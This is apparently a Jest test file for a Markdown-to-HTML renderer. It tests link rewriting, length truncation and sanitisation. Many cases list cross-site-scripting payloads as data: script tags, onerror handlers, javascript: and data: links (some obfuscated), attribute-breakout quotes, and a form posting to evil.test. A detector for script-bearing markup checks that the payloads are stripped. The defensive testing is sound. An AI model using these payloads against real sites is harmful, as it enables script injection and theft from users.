import { LINK_ADDRESSES } from '../../testing/link-addresses';
import { LINK_TARGET_ATTRIBUTE, decodeLinkTarget } from '../../util/link-target';
import { markdownToText, renderMarkdown } from './markdown';

function render(text: string, limit?: number): HTMLElement {
  const element = document.createElement('div');
  element.innerHTML = renderMarkdown(text, limit);
  return element;
}

function targets(element: HTMLElement): string[] {
  return [...element.querySelectorAll('a')].map((link) =>
    decodeLinkTarget(link.getAttribute(LINK_TARGET_ATTRIBUTE) ?? ''),
  );
}

/** Everything in the element that could run script. */
function liveScript(element: HTMLElement): string[] {
  const found: string[] = [];
  for (const node of element.querySelectorAll('*')) {
    if (['SCRIPT', 'IFRAME', 'OBJECT', 'EMBED'].includes(node.tagName)) {
      found.push(node.tagName);
    }
    for (const attribute of node.attributes) {
      if (
        attribute.name.startsWith('on') ||
        /^(javascript|vbscript|data):/i.test(
          decodeLinkTarget(attribute.value).replace(/[\u0000-\u0020]/g, ''),
        )
      ) {
        found.push(`${node.tagName} ${attribute.name}=${attribute.value}`);
      }
    }
  }
  return found;
}

describe('renderMarkdown', () => {
  it.each([[''], [null], [undefined]])(
    'gives an empty text for %j, with or without a limit',
    (text) => {
      expect(renderMarkdown(text)).toBe('');
      expect(renderMarkdown(text, 100)).toBe('');
    },
  );

  it('renders Markdown', () => {
    expect(render('Hello **big** world').innerHTML).toBe(
      '<p>Hello <strong>big</strong> world</p>\n',
    );
  });

  it('renders a stored number as its text', () => {
    expect(renderMarkdown(2025 as unknown as string)).toBe('<p>2025</p>\n');
  });

  it('moves every link target, repeated ones included, from href to the data attribute', () => {
    const element = render(
      'See [our site](https://x.test/a?b=1&c=2) and [again](https://x.test/a?b=1&c=2)',
    );

    const links = [...element.querySelectorAll('a')];
    expect(links.map((link) => link.getAttribute('href'))).toEqual(['#', '#']);
    expect(targets(element)).toEqual(['https://x.test/a?b=1&c=2', 'https://x.test/a?b=1&c=2']);
  });

  it.each([
    [
      'a double quote',
      '<a href="https://x.test/say&quot;hi&quot;">q</a>',
      'https://x.test/say"hi"',
    ],
    ['a single quote', "[q](https://x.test/it's)", "https://x.test/it's"],
    ['a per cent escape', '[q](https://x.test/a%20b)', 'https://x.test/a%20b'],
    [
      'a character reference in raw HTML',
      '<a href="https://x.test/?a=1&amp;b=&quot;2&quot;">q</a>',
      'https://x.test/?a=1&b="2"',
    ],
  ])('keeps a target with %s whole, also when shortened', (_, text, target) => {
    expect(targets(render(text))).toEqual([target]);
    expect(targets(render(text, 1000))).toEqual([target]);
  });

  describe('with a length limit', () => {
    // A paragraph adds "<p>", "</p>" and a line break: 8 characters.
    const words = (length: number) => 'word '.repeat(20).slice(0, length - 1) + 'x';

    it('keeps an HTML text of exactly the limit whole', () => {
      const text = words(92);

      expect(renderMarkdown(text, 100)).toBe(`<p>${text}</p>\n`);
    });

    it('cuts one character longer to 99 characters at the last space, with an ellipsis', () => {
      const html = `<p>${words(93)}</p>\n`;
      const head = html.slice(0, 99);

      expect(renderMarkdown(words(93), 100)).toBe(
        `${head.slice(0, head.lastIndexOf(' '))}\u2026</p>`,
      );
    });

    it('drops only the last character when the cut text holds no space', () => {
      expect(renderMarkdown('abcdefghij', 8)).toBe('<p>abc\u2026</p>');
    });

    it('counts a character reference as the one character it stands for', () => {
      // '<p>Tom & Jerry</p>' and a line break: 19 characters.
      expect(renderMarkdown('Tom &amp; Jerry', 19)).toBe('<p>Tom &amp; Jerry</p>\n');
      expect(renderMarkdown('Tom &amp; Jerry', 18)).toBe('<p>Tom &amp;\u2026</p>');
    });

    it('counts the rewritten link attributes, and closes the elements the cut left open', () => {
      const text = '**[site](https://x.test/) and more words than that**';
      const unrewritten =
        '<p><strong><a href="https://x.test/">site</a> and more words than that</strong></p>\n';

      expect(renderMarkdown(text, unrewritten.length)).toBe(
        `<p><strong><a href="#" ${LINK_TARGET_ATTRIBUTE}="https://x.test/">site</a> and more\u2026</strong></p>`,
      );
    });

    it.each([
      ['a link', 'Go to [the site](https://x.test/long/address)', 30, '<p>Go to\u2026</p>'],
      [
        'an emphasised link',
        'Go to **[the site](https://x.test/long/address)**',
        30,
        '<p>Go to\u2026</p>',
      ],
    ])(
      'drops %s the cut left unfinished, the ellipsis after the last word',
      (_, text, limit, html) => {
        expect(renderMarkdown(text, limit)).toBe(html);
      },
    );

    it('shows no lone ellipsis when the cut leaves no word', () => {
      expect(
        renderMarkdown('[The full programme](https://x.test/a/long/address/of/the/programme)', 40),
      ).toBe('');
    });
  });

  describe('link targets', () => {
    it.each(LINK_ADDRESSES.filter(([, , opens]) => opens !== undefined))(
      'keeps a link to %s',
      (_, address) => {
        expect(targets(render(`[go](${address})`))).toEqual([address]);
      },
    );

    it.each([
      ...LINK_ADDRESSES.filter(([, , opens]) => opens === undefined).map(
        ([what, address]) => [what, `[press me](${address})`] as const,
      ),
      ['script in raw HTML', 'Go <a href="javascript:alert(1)">press me</a>'] as const,
    ])('turns a link to %s into its text, so that no bare "#" can reload the app', (_, text) => {
      const element = render(text);

      expect(element.querySelector('a')).toBeNull();
      expect(element.textContent).toContain('press me');
    });

    it('keeps the markup inside a refused link and still sanitises it', () => {
      const element = render(
        '[**bold** <img src="x.png" onerror="alert(1)"> words](javascript:alert(1))',
      );

      expect(element.querySelector('a')).toBeNull();
      expect(element.querySelector('strong')?.textContent).toBe('bold');
      expect(element.querySelector('img')?.hasAttribute('onerror')).toBe(false);
      expect(element.textContent).toBe('bold  words\n');
    });
  });

  describe('forms and styles', () => {
    it.each([
      [
        'a form, which could post what the member types anywhere',
        'Your code: <form action="https://evil.test/" method="post"><input name="code"><button>Send</button></form> thanks',
      ],
      ['a style block', 'Before <style>ion-app { display: none }</style> after'],
      ['an unclosed style block', 'Before\n\n<style>\n\nion-app { display: none }'],
      ['an open dialog', 'Before <dialog open>Sign in again</dialog> after'],
      [
        "the app's own classes",
        'Before <span class="ion-page">over</span> <em class="ion-hide">after</em>',
      ],
    ])('drops %s, keeping the text around it', (_, text) => {
      for (const limit of [undefined, 1000]) {
        const element = render(text, limit);

        expect(element.querySelector('form, style, dialog, [class]')).toBeNull();
        expect(element.textContent).toMatch(/^(Your code|Before)/);
      }
    });
  });

  describe('hostile input', () => {
    it.each([
      ['a script element', '<script>alert(1)</script>hi'],
      ['an event attribute', '<img src="x.png" onerror="alert(1)">'],
      ['an event attribute on a link', '<a href="https://x.test/" onclick="alert(1)">x</a>'],
      ['a javascript: Markdown link', '[x](javascript:alert(1))'],
      ['a javascript: link in raw HTML', '<a href="javascript:alert(1)">x</a>'],
      ['a javascript: link hidden by a tab reference', '<a href="jav&#x09;ascript:alert(1)">x</a>'],
      ['a javascript: link with upper case and blanks', '[x]( JavaScript:alert(1))'],
      ['a data: address', '[x](data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==)'],
      ['a planted link target', `<a ${LINK_TARGET_ATTRIBUTE}="javascript:alert(1)">x</a>`],
      [
        'a planted escaped link target',
        `<a ${LINK_TARGET_ATTRIBUTE}="%6Aavascript:alert(1)">x</a>`,
      ],
      ['escaped markup in text', 'Look &lt;img src=x onerror=alert(1)&gt; here'],
      ['escaped markup in a code span', '`<img src=x onerror=alert(1)>`'],
      ['escaped script in a code block', '    <script>alert(1)</script>'],
      [
        'a quote that breaks out of an attribute once decoded',
        '<a title="&quot; onmouseover=&quot;alert(1)" href="https://x.test/">x</a>',
      ],
      ['an iframe', '<iframe src="https://x.test/"></iframe>'],
      ['a closing textarea tag', '</textarea><img src=x onerror=alert(1)>'],
      ['an escaped closing textarea tag', '&lt;/textarea&gt;&lt;img src=x onerror=alert(1)&gt;'],
    ])('runs no script from %s, with or without a limit', (_, text) => {
      expect(liveScript(render(text))).toEqual([]);
      expect(liveScript(render(text, 100))).toEqual([]);
      expect(liveScript(render(text, 20))).toEqual([]);
    });

    it('keeps the text of a harmless link whose target was refused', () => {
      const element = render('[press me](javascript:alert(1))');

      expect(element.textContent).toBe('press me\n');
      expect(element.querySelector(`[${LINK_TARGET_ATTRIBUTE}]`)).toBeNull();
    });
  });
});

describe('markdownToText', () => {
  it.each([
    ['Marta runs a **400-acre** orchard', 'Marta runs a 400-acre orchard'],
    ['About [soil health](https://x.test/join "Join") and _more_', 'About soil health and more'],
    ['# Day one\n\n- soil\n- water', 'Day one soil water'],
    ['Fish &amp; chips, 3 < 4', 'Fish & chips, 3 < 4'],
    ['<img src=x onerror="window.hacked = 1">Hi <b>there</b>', 'Hi there'],
    ['', ''],
    [null, ''],
  ])('reduces %j to %j', (text, words) => {
    expect(markdownToText(text)).toBe(words);
    expect((window as { hacked?: number }).hacked).toBeUndefined();
  });
});
